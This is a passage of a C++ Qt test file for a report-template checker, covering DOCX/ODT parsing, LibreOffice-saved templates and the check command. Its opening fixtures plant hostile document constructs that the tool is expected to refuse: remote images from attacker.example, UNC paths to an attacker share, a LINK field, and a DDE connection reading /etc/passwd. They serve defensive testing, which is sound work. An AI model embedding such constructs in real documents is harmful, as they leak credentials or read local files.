                            WordNamespaces + "><w:body>" + p("&x;") + "</w:body></w:document>"}});
            QVERIFY(written);
        };
    } else if (kind == u"odtimage") {
        {
            const bool written = writeOdt(
                path,
                R"(<text:p><draw:frame><draw:image xlink:href="http://attacker.example/x.png"/></draw:frame></text:p>)");
            QVERIFY(written);
        };
    } else if (kind == u"includepicture") {
        // Split over runs as Word writes it, the kind itself in two pieces.
        const bool written = writeDocx(
            path,
            R"(<w:p><w:r><w:fldChar w:fldCharType="begin"/></w:r><w:r><w:instrText xml:space="preserve"> INCLUDE</w:instrText></w:r>)"
            R"(<w:r><w:instrText xml:space="preserve">PICTURE "\\attacker\share\logo.png" \d </w:instrText></w:r>)"
            R"(<w:r><w:fldChar w:fldCharType="separate"/></w:r><w:r><w:t>{{client}}</w:t></w:r>)"
            R"(<w:r><w:fldChar w:fldCharType="end"/></w:r></w:p>)");
        QVERIFY(written);
    } else if (kind == u"linkfield") {
        const bool written = writeDocx(
            path,
            R"(<w:p><w:fldSimple w:instr=" LINK Excel.Sheet.8 &quot;C:\x.xls&quot; "><w:r><w:t>x</w:t></w:r></w:fldSimple></w:p>)");
        QVERIFY(written);
    } else if (kind == u"odtannotation") {
        const bool written = writeOdt(
            path,
            R"(<text:p>{{client}}<office:annotation><text:p><draw:frame><draw:image xlink:href="//attacker/share/x.png"/></draw:frame></text:p></office:annotation></text:p>)");
        QVERIFY(written);
    } else if (kind == u"odtdde") {
        const bool written = writeOdt(
            path,
            R"(<text:dde-connection-decls><text:dde-connection-decl office:name="d" office:dde-application="soffice" office:dde-topic="/etc/passwd" office:dde-item="a"/></text:dde-connection-decls><text:p>{{client}}</text:p>)");
        QVERIFY(written);
    } else if (kind == u"oversized") {
        // (64 << 20) + 1 = 67108865 bytes of spaces, in a media entry rather than an XML part.
        QVERIFY(writeDocx(path, p("{{client}}"),
                          {{u"word/media/big.bin"_s, QByteArray((64 << 20) + 1, ' ')}}));
    } else if (kind == u"fifo") {
        // Opening a FIFO for reading blocks until a writer opens it, so this case also requires
        // the refusal to come without reading.
        QCOMPARE(mkfifo(path.toLocal8Bit().constData(), 0600), 0);
    } else if (kind == u"text") {
        testsupport::writeFile(path, "{{client}}\n");
    } else if (kind == u"zip") {
        QVERIFY(docxsupport::writeZip(path, {{u"readme.txt"_s, "{{client}}"}}));
    } else if (kind == u"broken") {
        QVERIFY(docxsupport::writeZip(
            path, {{u"[Content_Types].xml"_s, "<Types/>"},
                   {u"word/document.xml"_s, "<?xml version=\"1.0\"?>\n<w:document " +
                                                WordNamespaces + "><w:body></w:document>"}}));
    }
    QCOMPARE(problemsOf(path), QStringList{refusal});
}

// A flat OpenDocument text saved by LibreOffice itself as .odt and .docx:
// the tags it splits over runs of different formatting read whole, the row
// loop holds, and only the two planted problems are found.
void TestTemplates::libreOfficeSavedTemplates()
{
    // The test needs LibreOffice to save real files, and is skipped where it is missing.
    const QString soffice = QStandardPaths::findExecutable(u"soffice"_s);
    if (soffice.isEmpty())
        QSKIP("LibreOffice (soffice) is not installed");
    testsupport::WorkDir dir;
    // A flat single-file ODT with a bold and an italic text style. Its spans split "{{client}}"
    // and "{{finding.number}}" over runs of different formatting.
    testsupport::writeFile(
        u"saved.fodt"_s,
        R"(<?xml version="1.0" encoding="UTF-8"?><office:document )" + OdtNamespaces +
            R"( xmlns:fo="urn:oasis:names:tc:opendocument:xmlns:xsl-fo-compatible:1.0" office:version="1.3" )"
            R"(office:mimetype="application/vnd.oasis.opendocument.text"><office:automatic-styles>)"
            R"(<style:style style:name="T1" style:family="text"><style:text-properties fo:font-weight="bold"/></style:style>)"
            R"(<style:style style:name="T2" style:family="text"><style:text-properties fo:font-style="italic"/></style:style>)"
            R"(</office:automatic-styles><office:body><office:text>)"
            R"(<text:p>Dear {{cli<text:span text:style-name="T1">en</text:span><text:span text:style-name="T2">t}}</text:span>,<text:s text:c="2"/>{{date}}</text:p>)"
            R"(<text:p>{{{summary}}}</text:p><table:table table:name="F"><table:table-column table:number-columns-repeated="2"/>)"
            R"(<table:table-row><table:table-cell><text:p>No.</text:p></table:table-cell><table:table-cell><text:p>Title</text:p></table:table-cell></table:table-row>)"
            R"(<table:table-row><table:table-cell><text:p>{{#findings}}{{finding.<text:span text:style-name="T1">number</text:span>}}</text:p></table:table-cell>)"
            R"(<table:table-cell><text:p>{{finding.title}}{{/findings}}</text:p></table:table-cell></table:table-row></table:table>)"
            R"(<text:p>{{clinet}} and {{#scope}}</text:p></office:text></office:body></office:document>)");
    for (const QString &format : {u"odt"_s, u"docx"_s}) {
        QProcess office;
        // The user profile points into the working directory, so the conversion neither uses nor
        // changes the user's own profile.
        office.start(soffice, {u"-env:UserInstallation=file://"_s + dir.filePath(u"profile"_s),
                               u"--headless"_s, u"--convert-to"_s, format, u"saved.fodt"_s});
        // The run may take two minutes. Its exit status is not read; a missing output file would
        // show up as a refusal line in the comparison below.
        QVERIFY(office.waitForFinished(120000));
        const QString part = format == u"odt"_s ? u"content.xml"_s : u"word/document.xml"_s;
        // Table cells count as paragraphs. Dear, summary and four cells are 1 to 6, so the last
        // paragraph is 7.
        const QString where = part + u", paragraph 7: "_s;
        Check check;
        Template tpl;
        QCOMPARE(
            problemsOf(u"saved."_s + format, &check, &tpl),
            (QStringList{
                where +
                    u"unknown field {{clinet}} (did you mean client?) near \"{{clinet}} and {{#scope}}\""_s,
                where + u"{{#scope}} is not closed in "_s + part +
                    u" ({{/scope}} missing) near \"{{clinet}} and {{#scope}}\""_s}));
        // `text:s c="2"` gives the two spaces.
        QCOMPARE(tpl.parts.at(0).paragraphs.at(0).text, u"Dear {{client}},  {{date}}"_s);
        // client, date, summary, finding.number, finding.title and the unknown clinet are 6
        // fields. The blocks are findings and the unclosed scope.
        QCOMPARE(check.fieldCount, 6);
        QCOMPARE(check.blocks.size(), 2);
        QVERIFY(check.blocks.at(0).rowLoop);
        verifySpans(tpl);
    }
}

void TestTemplates::listFields()
{
    const ProgramRun run = tessivar({u"template"_s, u"--list-fields"_s});
    QCOMPARE(run.status, 0);
    // One line per entry of `fields()`, in the same order.
    const QStringList lines = run.out.split(u'\n', Qt::SkipEmptyParts);
    QCOMPARE(lines.size(), fields().size());
    for (int i = 0; i < fields().size(); ++i) {
        const Field &entry = fields().at(i);
        const QString name = QString::fromLatin1(entry.name);
        // Rich fields show triple braces, plain fields double braces, and every other kind the `#`
        // opener.
        const QString tag = entry.kind == FieldKind::Rich    ? u"{{{%1}}}"_s.arg(name)
                            : entry.kind == FieldKind::Field ? u"{{%1}}"_s.arg(name)
                                                             : u"{{#%1}}"_s.arg(name);
        // The first three space-separated columns are tag, kind and scope. The meaning may hold
        // spaces, so it is matched at the line's end.
        const QStringList columns = lines.at(i).split(u' ', Qt::SkipEmptyParts);
        QCOMPARE(columns.value(0), tag);
        QCOMPARE(columns.value(1), kindName(entry.kind));
        QCOMPARE(columns.value(2), entry.within ? u"in"_s : u"anywhere"_s);
        QVERIFY2(lines.at(i).endsWith(QString::fromUtf8(entry.meaning)), qPrintable(lines.at(i)));
    }
}

void TestTemplates::checkCommand()
{
    testsupport::WorkDir dir;
    QVERIFY(writeDocx(u"good.docx"_s,
                      p("{{client}} {{date}}") + p("{{#findings}}{{finding.title}}{{/findings}}")));
    QVERIFY(writeOdt(
        u"good.odt"_s,
        "<text:p>{{#if summary}}</text:p><text:p>{{{summary}}}</text:p><text:p>{{/if}}</text:p>"));
    QVERIFY(writeDocx(u"bad.docx"_s, p("Dear {{clinet}}") + p("{{#scope}}")));
    testsupport::writeFile(u"notes.txt"_s, "{{client}}\n");
    // A snapshot of the directory, compared at the end.
    const QStringList files = QDir().entryList(QDir::Files);

    ProgramRun run = tessivar({u"template"_s, u"--check"_s, u"good.docx"_s});
    QCOMPARE(run.status, 0);
    // client, date and finding.title are 3 fields, and findings is the block.
    QCOMPARE(run.out, u"good.docx: template OK: 3 fields, 1 blocks (DOCX)\n"_s);
    run = tessivar({u"template"_s, u"--check"_s, u"good.odt"_s});
    QCOMPARE(run.status, 0);
    // The `#if` is counted as a block and not as a field, so summary makes the one field.
    QCOMPARE(run.out, u"good.odt: template OK: 1 fields, 1 blocks (ODT)\n"_s);

    run = tessivar({u"template"_s, u"--check"_s, u"bad.docx"_s});
    // Problems exit with status 1. Each line goes to standard output, prefixed with the file name.
    QCOMPARE(run.status, 1);
    QCOMPARE(
        run.out,
        u"bad.docx: word/document.xml, paragraph 1: unknown field {{clinet}} (did you mean "
        u"client?) near \"Dear {{clinet}}\"\n"
        u"bad.docx: word/document.xml, paragraph 2: {{#scope}} is not closed in word/document.xml ({{/scope}} missing) near \"{{#scope}}\"\n"_s);

    run = tessivar({u"template"_s, u"--check"_s, u"notes.txt"_s});
    QCOMPARE(run.status, 1);
    // A refusal goes to standard error, prefixed with the program name, with status 1.
    QCOMPARE(run.err, u"tessivar: notes.txt: is not a DOCX or ODT template\n"_s);
    run = tessivar({u"template"_s, u"--check"_s, u"missing.docx"_s});
    QCOMPARE(run.status, 1);
    QCOMPARE(run.err, u"tessivar: missing.docx: does not exist\n"_s);

    run = tessivar({u"template"_s});
    // With no option the command exits with status 2, and with `--help` it exits with 0.
    QCOMPARE(run.status, 2);
    run = tessivar({u"template"_s, u"--help"_s});
    QCOMPARE(run.status, 0);
    QVERIFY(run.out.contains(u"--check FILE"_s));

    QCOMPARE(QDir().entryList(QDir::Files), files); // checking writes nothing
}

// QTEST_MAIN provides `main`. The moc output is included because the Q_OBJECT class is declared in
// this source file.
QTEST_MAIN(TestTemplates)
#include "tst_templates.moc"
